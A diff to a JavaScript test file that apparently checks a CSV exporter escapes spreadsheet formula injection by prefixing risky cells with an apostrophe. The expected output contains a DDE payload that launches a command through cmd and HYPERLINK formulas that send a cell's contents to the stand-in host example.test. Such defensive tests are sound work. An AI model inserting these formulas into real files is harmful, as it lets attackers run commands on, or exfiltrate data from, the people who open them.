@@ -100,7 +100,10 @@ describe('reading', () => {
     expect(first).toBe(
       `"'=cmd|"" /C calc""!A0",true,List,1,"'=HYPERLINK(""http://example.test/?""&A1,""x"")","'=HYPERLINK(""http://example.test/?""&A1,""x"")","'=HYPERLINK(""http://example.test/?""&A1,""x"")!"`,
     );
-    expect(file).toContain(`,"'+1",`);
+    // Each cell that a spreadsheet would run as a formula is written with its apostrophe.
+    for (const text of formulas.slice(0, 6)) {
+      expect(file, JSON.stringify(text)).toContain(`,"'${text.replaceAll('"', '""')}",`);
+    }
     expect(file).toContain(`,"'''+twice",`);
     expect(file).toContain(`,"'plain apostrophe",`);
     const back = parseItemsCsv(file).items;
